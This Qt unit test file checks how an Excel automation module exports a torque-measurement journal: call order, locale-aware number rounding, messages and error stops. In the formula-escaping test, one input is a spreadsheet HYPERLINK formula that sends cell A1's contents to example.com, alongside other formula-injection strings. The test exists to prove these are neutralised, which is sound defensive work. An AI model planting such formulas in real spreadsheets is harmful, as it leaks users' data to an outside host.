/*
 * Drives the journal export and the single cell operations of ExcelModule against a
 * RecordingServer, which keeps the automation calls as lines of text, and compares those lines
 * with the expected ones. The helpers build small journals and the three lines that one cell write
 * costs, so the expected sequences are put together from the same parts. Each test makes its own
 * server, prompts and module, in that order, since the module works through the other two. Tests
 * whose number texts carry a decimal separator set the locale before they export or write a cell,
 * because the texts are parsed by the locale in force.
 */
#include "tests/export/TestJournalExport.h"

#include "common/Errors.h"
#include "station/export/ExcelModule.h"
#include "station/export/JournalExport.h"
#include "tests/support/LocaleScope.h"
#include "tests/support/RecordingServer.h"
#include "tests/support/ScriptedPrompts.h"

#include <QTest>

namespace {

// Month, day, hour, minute and second are all single digits, so the cell text "2024-03-05
// 07:08:09" also shows that each part is padded to two places.
const QDateTime FixedNow(QDate(2024, 3, 5), QTime(7, 8, 9));

// Handed to exportJournal as its clock, so the save time in cell B2 can be compared as a constant.
QDateTime fixedNow()
{
    return FixedNow;
}

// Keys count from 1: the size is read before the append, so the first value gets "1" and the
// second "2". Row limits are left at their defaults; otherBatchesSaidAboveTheRows() fills them in
// afterwards.
JournalRows rowsOf(const QStringList& values)
{
    JournalRows rows;
    for (const QString& v : values)
        rows.append({QString::number(rows.size() + 1), v});
    return rows;
}

// The limits are whole numbers without a separator, so their texts do not depend on the locale. A
// test changes just the part it is about, as errorEndsExportAtThatCell() does with the lower
// limit.
JournalExport journal(const QStringList& values)
{
    JournalExport j;
    j.rows = rowsOf(values);
    j.edizmNm = true;
    j.nominalEdizm = 500;
    j.loBorderText = QStringLiteral("8");
    j.hiBorderText = QStringLiteral("16");
    return j;
}

// The first sheet of the first workbook, reached afresh: "WorkBooks" 1, then "WorkSheets" 1.
const QString P1 = QStringLiteral("App1 get WorkBooks(i8:1)");
const QString P2 = QStringLiteral("App1.WorkBooks(1) get WorkSheets(i8:1)");
// The prefix of calls made on the sheet itself. It spells the path by which the sheet was reached,
// so the same prefix fits however often the sheet is fetched again.
const QString Sheet = QStringLiteral("App1.WorkBooks(1).WorkSheets(1)");

// One cell written: the path to the sheet, then the put with row and column by reference.
QStringList cell(int row, int column, const QString& typedValue)
{
    // Three entries per cell, and tests rely on that: the last three calls are one whole cell
    // write, and constLast() is the put alone. The typed value is filled in last, so a percent
    // sign in a cell's text cannot be taken for a placeholder.
    return {P1, P2,
            QStringLiteral("%1 put Cells(i32&:%2, i32&:%3) = %4")
                .arg(Sheet)
                .arg(row)
                .arg(column)
                .arg(typedValue)};
}

// Quotes, tabs and carriage returns inside the text are expected as they are, without escaping.
QString str(const QString& text)
{
    return QStringLiteral("str:\"%1\"").arg(text);
}

} // namespace

// Numbers are written here with a full stop and put into the row's locale by the test. The two
// rows cover both units and both separators, and round the nominal, the limits and the values
// alike: 12.3456 gives 12.35 and 20.999 gives 21.
void TestJournalExport::callSequence_data()
{
    QTest::addColumn<QLocale>("locale");
    QTest::addColumn<bool>("edizmNm");
    // The type has to match both the QFETCH in the test and the data streamed in, hence the f
    // suffix on 500.0f: Qt Test does not convert a double to fit a float column.
    QTest::addColumn<float>("nominal");
    QTest::addColumn<QString>("lo");
    QTest::addColumn<QString>("hi");
    QTest::addColumn<QStringList>("values");
    QTest::addColumn<QString>("unit");
    QTest::addColumn<QString>("nominalCell");
    QTest::addColumn<QString>("loCell");
    QTest::addColumn<QString>("hiCell");
    QTest::addColumn<QStringList>("valueCells");

    const QLocale ru(QLocale::Russian, QLocale::Russia);
    const QLocale us(QLocale::English, QLocale::UnitedStates);
    // 8.125 is exactly 812.5 hundredths, a tie that goes to the even 812.
    QTest::newRow("comma, Nm") << ru << true << 500.0f << QStringLiteral("8.125") << QStringLiteral("16")
                               << QStringList{"10", "12.3456", "7"} << QStringLiteral("Нм")
                               << QStringLiteral("f64:500") << QStringLiteral("f64:8.12")
                               << QStringLiteral("f64:16") << QStringList{"f64:10", "f64:12.35", "f64:7"};
    // 50.98581 is 500 Nm in kgf·m; 0.375 is the tie 37.5 hundredths, going to the even 38.
    QTest::newRow("point, kgf·m") << us << false << 50.98581f << QStringLiteral("0.375")
                                  << QStringLiteral("20.999") << QStringList{"1.02", "1.2345", "0.7"}
                                  << QStringLiteral("кгсм") << QStringLiteral("f64:50.99")
                                  << QStringLiteral("f64:0.38") << QStringLiteral("f64:21")
                                  << QStringList{"f64:1.02", "f64:1.23", "f64:0.7"};
}

void TestJournalExport::callSequence()
{
    QFETCH(QLocale, locale);
    QFETCH(bool, edizmNm);
    QFETCH(float, nominal);
    QFETCH(QString, lo);
    QFETCH(QString, hi);
    QFETCH(QStringList, values);
    QFETCH(QString, unit);
    QFETCH(QString, nominalCell);
    QFETCH(QString, loCell);
    QFETCH(QString, hiCell);
    QFETCH(QStringList, valueCells);

    // Must be in place before the export runs, which parses the limits and values by it: under the
    // Russian locale 8.125 has to arrive as "8,125".
    LocaleScope scope(locale);
    QStringList shownValues;
    // The journal holds texts as the operator sees them: "12.3456" becomes "12,3456" in the
    // Russian row and stays as it is in the American one.
    for (const QString& v : values)
        shownValues << inLocale(v, locale);
    JournalExport j;
    j.rows = rowsOf(shownValues);
    j.edizmNm = edizmNm;
    j.nominalEdizm = nominal;
    j.loBorderText = inLocale(lo, locale);
    j.hiBorderText = inLocale(hi, locale);

    // Declared before the module, which keeps using both, so they also outlive it when the test
    // ends.
    RecordingServer server;
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    exportJournal(excel, prompts, j, fixedNow);

    // clang-format off
    QStringList expected = {
        QStringLiteral("App1 call+get Application()"),                                     // S1
        QStringLiteral("App1.Application put EnableEvents() = bool:true"),                 // S2
        QStringLiteral("App1 put Visible() = bool:true"),                                  // S3
        QStringLiteral("App1 put SheetsInNewWorkbook() = i8:1"),                           // B1
        QStringLiteral("App1 call+get WorkBooks()"),                                       // B2
        QStringLiteral("App1.WorkBooks call Add()"),                                       // B3
        P1, P2, Sheet + QStringLiteral(" put Name() = str:\"ЗЕТРА журнал измерений\""),   // B4
        P1, P2, Sheet + QStringLiteral(" get Columns(i8:1)"),                              // B5
        Sheet + QStringLiteral(".Columns(1) put ColumnWidth() = i8:30"),                   // B6
        P1, P2, Sheet + QStringLiteral(" get Columns(i8:1)"),                              // B7
        Sheet + QStringLiteral(".Columns(1) put HorizontalAlignment() = i8:2"),
        P1, P2, Sheet + QStringLiteral(" get Columns(i8:2)"),                              // B8
        Sheet + QStringLiteral(".Columns(2) put ColumnWidth() = i8:15"),
    };
    // C1 for each cell, in the order written.
    expected << cell(1, 1, str("Единица измерения"))             << cell(1, 2, str(unit))
             << cell(2, 1, str("Дата/время сохранения отчета"))  << cell(2, 2, str("2024-03-05 07:08:09"))
             << cell(3, 1, str("Номинал датчика"))               << cell(3, 2, nominalCell)
             << cell(4, 1, str("Нижняя граница диапазона"))      << cell(4, 2, loCell)
             << cell(5, 1, str("Верхняя граница диапазона"))     << cell(5, 2, hiCell)
             << cell(6, 1, str("Количество измерений"))          << cell(6, 2, str("3"))
             // Row 7 stays empty.
             << cell(8, 1, str("Измерения"))                     << cell(8, 2, str("Значения"))
             << cell(9, 1, str("1"))                             << cell(9, 2, valueCells[0])
             << cell(10, 1, str("2"))                            << cell(10, 2, valueCells[1])
             << cell(11, 1, str("3"))                            << cell(11, 2, valueCells[2]);
    // clang-format on

    QCOMPARE(server.callLines(), expected);
    // An export that succeeds tells the operator nothing, not even that it is done.
    QVERIFY(prompts.shown.isEmpty());
    // Only ExcelApp is still held: every intermediate object went after its step.
    QCOMPARE(server.alive(), 1);
    // The server hears once per export that the handler is over, however many calls were made.
    // XlsxServer opens the workbook at that signal.
    QCOMPARE(server.finishedCount(), 1);
}

// Rows recorded under an earlier batch's limits: row 7 names them, the cells below are as ever.
void TestJournalExport::otherBatchesSaidAboveTheRows()
{
    // The C locale reads "36.67" with its full stop.
    LocaleScope scope(QLocale::c());
    JournalExport j;
    j.rows = rowsOf({"30", "36.67", "31"});
    // The first two rows share the limits 20 and 40, so the note gathers them into one range. It
    // counts rows from 1, as the keys do: indexes 0 and 1 here are "строки 1–2" there.
    for (int i : {0, 1}) {
        j.rows[i].lo = 20;
        j.rows[i].hi = 40;
    }
    // The same numbers as the current limits set below, so this row belongs to the current batch
    // and the note leaves it out.
    j.rows[2].lo = 25;
    j.rows[2].hi = 35;
    j.loBorderText = QStringLiteral("25");
    j.hiBorderText = QStringLiteral("35");
    RecordingServer server;
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    exportJournal(excel, prompts, j, fixedNow);
    const QStringList calls = server.callLines();
    const QStringList note =
        cell(7, 1,
             str("Партии с другими границами допуска (строки 1–2: 20 – 40) оценены по своим "
                 "границам; Cp и Cpk рассчитаны по всем строкам и текущим границам."));
    // Joining with newlines turns the search for a sublist into a search for text: the three lines
    // of the note must stand next to each other and in this order, not merely occur somewhere.
    QVERIFY2(calls.join('\n').contains(note.join('\n')), qPrintable(calls.join('\n')));
    // The note takes the row that is otherwise left empty, so the table does not move: values
    // start at row 9 and the third is still in row 11.
    QVERIFY(calls.join('\n').contains(cell(11, 2, QStringLiteral("f64:31")).join('\n')));
}

// The application takes a value assigned to a cell as if typed: a text that would be a formula goes
// with the leading apostrophe that keeps it text; every other text goes as it is.
void TestJournalExport::textCellsNeverFormulas_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("assigned");
    const QString link = QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"ok\")");
    QTest::newRow("=") << link << "'" + link;
    QTest::newRow("+") << "+1"
                       << "'+1";
    QTest::newRow("-") << "-2+3"
                       << "'-2+3";
    QTest::newRow("@") << "@SUM(1+1)"
                       << "'@SUM(1+1)";
    // The apostrophe goes in front of the whole text, before the tab or carriage return, and not
    // next to the equals sign.
    QTest::newRow("tab") << "\t=1+1"
                         << "'\t=1+1";
    QTest::newRow("CR") << "\r=1+1"
                        << "'\r=1+1";
    QTest::newRow("an ordinary name") << "Линия 1, пост 2"
                                      << "Линия 1, пост 2";
    // What matters is how the text begins; apostrophes further in are neither doubled nor dropped.
    QTest::newRow("an apostrophe inside") << "Пост 'А'"
                                          << "Пост 'А'";
}

void TestJournalExport::textCellsNeverFormulas()
{
    QFETCH(QString, text);
    QFETCH(QString, assigned);
    RecordingServer server;
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    // The start has to come first, since the path to a cell begins at the application object. The
    // second argument is the visibility of the application.
    QVERIFY(excel.ExcelStart(true, true));
    excel.ExcelSetText(9, 1, text);
    // The start has recorded calls of its own, so only the last three, one complete cell write,
    // are compared.
    QCOMPARE(server.callLines().mid(server.callLines().size() - 3), cell(9, 1, str(assigned)));
}

void TestJournalExport::numberCellRoundsToHundredths_data()
{
    QTest::addColumn<QLocale>("locale");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell");

    // Each number is tried in every locale that separatorLocales() gives, with the locale's name
    // in the row's name so that a failure tells which separator was in use.
    for (const auto& [name, locale] : separatorLocales()) {
        auto row = [&](const char* text, const char* cell) {
            QTest::addRow("%s %s", name, text)
                << locale << inLocale(QString::fromLatin1(text), locale) << QString::fromLatin1(cell);
        };
        row("12.3456", "f64:12.35");
        row("7", "f64:7");
        // Rounding mirrors the positive case: the sign changes neither the distance to the nearest
        // hundredth nor the digits.
        row("-12.3456", "f64:-12.35");
        row("2.125", "f64:2.12"); // exactly 212.5 hundredths: the tie goes to the even neighbour
        // 237.5 hundredths, the tie seen from the other side: the even neighbour is 238, so this
        // one goes up. Both 2.125 and 2.375 are exact in binary, so these really are ties and not
        // numbers slightly off one.
        row("2.375", "f64:2.38");
        row("0.004", "f64:0");
        // Exponent notation is a number too.
        row("1e3", "f64:1000");
    }
}

void TestJournalExport::numberCellRoundsToHundredths()
{
    QFETCH(QLocale, locale);
    QFETCH(QString, text);
    QFETCH(QString, cell);

    LocaleScope scope(locale);
    RecordingServer server;
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    QVERIFY(excel.ExcelStart(true, true));
    excel.ExcelSetNumber(4, 2, text);

    // The put comes last in a cell write, so the two reads that lead to the sheet need not be
    // repeated here.
    QCOMPARE(server.callLines().constLast(),
             QStringLiteral("%1 put Cells(i32&:4, i32&:2) = %2").arg(Sheet, cell));
}

// The whole text must be a number by the rules of the locale in force. A separator that does not
// belong is an error and is not skipped: "12.5" must not turn into 125 under the Russian locale,
// nor "1,500" into 1500 under the American one.
void TestJournalExport::numberTextRejectedBeforeAnyCall_data()
{
    QTest::addColumn<QLocale>("locale");
    QTest::addColumn<QString>("text");

    const QLocale ru(QLocale::Russian, QLocale::Russia);
    const QLocale us(QLocale::English, QLocale::UnitedStates);
    QTest::newRow("empty") << ru << QString();
    QTest::newRow("letters") << ru << QStringLiteral("abc");
    QTest::newRow("full stop under comma locale") << ru << QStringLiteral("12.5");
    QTest::newRow("thousands comma under full-stop locale") << us << QStringLiteral("1,500");
}

void TestJournalExport::numberTextRejectedBeforeAnyCall()
{
    QFETCH(QLocale, locale);
    QFETCH(QString, text);

    LocaleScope scope(locale);
    RecordingServer server;
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    QVERIFY(excel.ExcelStart(true, true));
    // Counted after the start, whose calls do not matter here. An unchanged count means the text
    // is converted before the sheet is looked up, so that a bad text costs not even the two path
    // reads.
    const auto before = server.calls().size();
    QVERIFY_THROWS_EXCEPTION(ConversionError, excel.ExcelSetNumber(3, 2, text));
    QCOMPARE(server.calls().size(), before);
}

// A row says what is wrong, then what the operator is told, how many application objects were made
// and which calls went out before the stop. Together they fix the order of the checks: rows in the
// journal, application registered, application created, then the two switches.
void TestJournalExport::messagesAndStops_data()
{
    QTest::addColumn<int>("rows");
    QTest::addColumn<bool>("registered");
    QTest::addColumn<bool>("failCreate");
    QTest::addColumn<QString>("refusedMember");
    QTest::addColumn<QStringList>("shown");
    QTest::addColumn<int>("created");
    QTest::addColumn<QStringList>("calls");

    const QString nothing = QStringLiteral("warning: Для сохранения журнала нет данных");
    const QString notFound = QStringLiteral("warning: Не обнаружено установленное приложение Excel");
    // The calls of a complete start, in order. A refused call is recorded as well, so a refusal of
    // the second switch leaves all three here and a refusal of the first leaves two.
    const QStringList startCalls = {QStringLiteral("App1 call+get Application()"),
                                    QStringLiteral("App1.Application put EnableEvents() = bool:true"),
                                    QStringLiteral("App1 put Visible() = bool:true")};

    QTest::newRow("empty journal") << 0 << true << false << QString() << QStringList{nothing} << 0
                                   << QStringList();
    // The empty journal is told first, whatever else is wrong.
    QTest::newRow("empty journal, no application")
        << 0 << false << false << QString() << QStringList{nothing} << 0 << QStringList();
    // The export looks for the application itself and warns. The error box that ExcelStart shows
    // for the same condition does not come on top of it.
    QTest::newRow("no application") << 3 << false << false << QString() << QStringList{notFound} << 0
                                    << QStringList();
    // A start that fails stops the export without a word.
    QTest::newRow("application not created")
        << 3 << true << true << QString() << QStringList() << 0 << QStringList();
    QTest::newRow("events switch refused")
        << 3 << true << false << QStringLiteral("EnableEvents") << QStringList() << 1 << startCalls.mid(0, 2);
    QTest::newRow("visible switch refused")
        << 3 << true << false << QStringLiteral("Visible") << QStringList() << 1 << startCalls;
}

void TestJournalExport::messagesAndStops()
{
    QFETCH(int, rows);
    QFETCH(bool, registered);
    QFETCH(bool, failCreate);
    QFETCH(QString, refusedMember);
    QFETCH(QStringList, shown);
    QFETCH(int, created);
    QFETCH(QStringList, calls);

    RecordingServer server;
    server.registered = registered;
    server.failCreate = failCreate;
    // Matched by member name alone. An empty name means that nothing is refused, and no condition
    // is set.
    if (!refusedMember.isEmpty())
        server.setFailWhen([refusedMember](const RecordedCall& c) { return c.member == refusedMember; });
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    // Only the number of rows matters to these cases, so one value serves them all; zero rows give
    // the empty journal.
    QStringList values;
    for (int i = 0; i < rows; ++i)
        values << QStringLiteral("10");
    exportJournal(excel, prompts, journal(values), fixedNow);

    QStringList actualShown;
    // The kind is part of the compared text, so an error shown where a warning is due fails as
    // well.
    for (const auto& s : prompts.shown)
        actualShown << s.kind + QStringLiteral(": ") + s.text;
    QCOMPARE(actualShown, shown);
    QCOMPARE(server.created(), created);
    QCOMPARE(server.callLines(), calls);
}

// Calls ExcelStart directly, without the check the export makes beforehand. It then reports the
// missing application itself, as an error with wording of its own, and leaves ExcelApp() null, so
// a caller has to look at the returned flag before using the application.
void TestJournalExport::startWhenNotInstalledShowsError()
{
    RecordingServer server;
    server.registered = false;
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);

    QVERIFY(!excel.ExcelStart(true, true));
    QCOMPARE(prompts.shown.size(), 1);
    QCOMPARE(prompts.shown[0].kind, QStringLiteral("error"));
    QCOMPARE(prompts.shown[0].text, QStringLiteral("Приложение MS Excel не установлено на этом компьютере"));
    QCOMPARE(server.created(), 0);
    QVERIFY(excel.ExcelApp() == nullptr);
}

// A refusedRow of 0 refuses no call, and the error comes from a text instead. Then the last call
// is the label or key in column 1: "1x" is the second value, so its key "2" has already gone to
// row 10. A refused put is itself recorded and is the last line.
void TestJournalExport::errorEndsExportAtThatCell_data()
{
    QTest::addColumn<QStringList>("values");
    QTest::addColumn<QString>("lo");
    QTest::addColumn<int>("refusedRow");
    QTest::addColumn<QString>("error");
    QTest::addColumn<QString>("lastCall");

    QTest::newRow("value does not parse")
        << QStringList{"10", "1x", "12"} << QStringLiteral("8") << 0 << QStringLiteral("conversion")
        << cell(10, 1, str("2")).constLast();
    // Limits are converted when their own cell is due and not up front: the label in row 4 is
    // already written when the empty text fails.
    QTest::newRow("lower limit does not parse")
        << QStringList{"10"} << QString() << 0 << QStringLiteral("conversion")
        << cell(4, 1, str("Нижняя граница диапазона")).constLast();
    // The application went away while the second journal value was written.
    QTest::newRow("application refuses a cell")
        << QStringList{"10", "11", "12"} << QStringLiteral("8") << 10 << QStringLiteral("automation")
        << cell(10, 2, "f64:11").constLast();
}

void TestJournalExport::errorEndsExportAtThatCell()
{
    QFETCH(QStringList, values);
    QFETCH(QString, lo);
    QFETCH(int, refusedRow);
    QFETCH(QString, error);
    QFETCH(QString, lastCall);

    LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
    RecordingServer server;
    // Refuses the put into column 2 of one row, so the key beside it in column 1 still gets
    // through. Using value() on the argument list yields a default when an argument is missing,
    // where an index would be out of range.
    if (refusedRow)
        server.setFailWhen([refusedRow](const RecordedCall& c) {
            return c.member == QLatin1String("Cells") &&
                   c.args.value(0).value<Int32Ref>().value == refusedRow &&
                   c.args.value(1).value<Int32Ref>().value == 2;
        });
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    JournalExport j = journal(values);
    j.loBorderText = lo;

    // Stays empty if nothing is thrown, so an export that runs to its end fails the comparison
    // below.
    QString thrown;
    try {
        exportJournal(excel, prompts, j, fixedNow);
    } catch (const ConversionError&) {
        thrown = QStringLiteral("conversion");
    } catch (const AutomationError&) {
        thrown = QStringLiteral("automation");
    }
    QCOMPARE(thrown, error);
    QCOMPARE(server.callLines().constLast(), lastCall);
    // The error is the caller's to show; the export itself shows nothing.
    QVERIFY(prompts.shown.isEmpty());
    // The handler is over, so what was written reaches the operator.
    QCOMPARE(server.finishedCount(), 1);
    QCOMPARE(server.alive(), 1);
}

void TestJournalExport::secondExportReplacesApplication()
{
    RecordingServer server;
    ScriptedPrompts prompts;
    ExcelModule excel(server, prompts);
    exportJournal(excel, prompts, journal({"10"}), fixedNow);
    // Calls of both exports pile up in one list, so this count is also the index at which the
    // second export begins.
    const auto firstCalls = server.calls().size();
    exportJournal(excel, prompts, journal({"10"}), fixedNow);

    QCOMPARE(server.created(), 2);
    // The first application object was let go when the second took its place.
    QCOMPARE(server.alive(), 1);
    const QStringList second = server.callLines().mid(firstCalls);
    QCOMPARE(second.size(), firstCalls);
    QVERIFY(second.contains(QStringLiteral("App2.WorkBooks call Add()")));
    // With the same number of calls and the new prefix on each, the second export has repeated the
    // whole sequence and touched nothing of the first application.
    for (const QString& line : second)
        QVERIFY2(line.startsWith(QLatin1String("App2")), qPrintable(line));
    QCOMPARE(server.finishedCount(), 2);
}
